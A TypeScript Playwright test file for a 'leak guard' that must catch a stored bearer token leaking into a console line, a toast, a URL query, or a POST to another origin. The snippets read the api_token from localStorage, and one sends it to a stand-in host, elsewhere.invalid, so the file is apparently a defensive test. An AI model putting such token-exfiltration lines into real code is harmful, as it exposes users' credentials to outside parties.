/**
 * The leak guard itself: each test here plants the stored bearer token where it must never be
 * and tells the guard so. The guard's check after the test then passes only when it found the
 * token in exactly that place: should the guard stop seeing a kind of leak, its test fails.
 */
import { expect, test } from './fixtures';
import type { LeakPlace } from './leakGuard';

const LEAKS: readonly [string, LeakPlace, string][] = [
  ['a console line', 'console', `console.log('token ' + localStorage.getItem('api_token'))`],
  [
    'a toast',
    'toast',
    `(() => {
      const toast = document.createElement('div');
      toast.setAttribute('data-testid', 'toast');
      toast.textContent = 'Signed in as ' + localStorage.getItem('api_token');
      document.body.appendChild(toast);
    })()`,
  ],
  [
    'an address',
    'address',
    `fetch('/partner/partners?token=' + localStorage.getItem('api_token')).catch(() => 0)`,
  ],
  [
    'a request to another origin',
    'other origin',
    `fetch('http://elsewhere.invalid/collect', { method: 'POST', body: localStorage.getItem('api_token') }).catch(() => 0)`,
  ],
];

test.describe('leak guard', () => {
  for (const [what, place, leak] of LEAKS) {
    test(`finds the token put in ${what}`, async ({ page, openSignedIn, leakGuard }) => {
      await openSignedIn();
      leakGuard.plant(place);
      await page.evaluate(leak);
      await expect.poll(() => leakGuard.foundIn()).toContain(place);
    });
  }
});
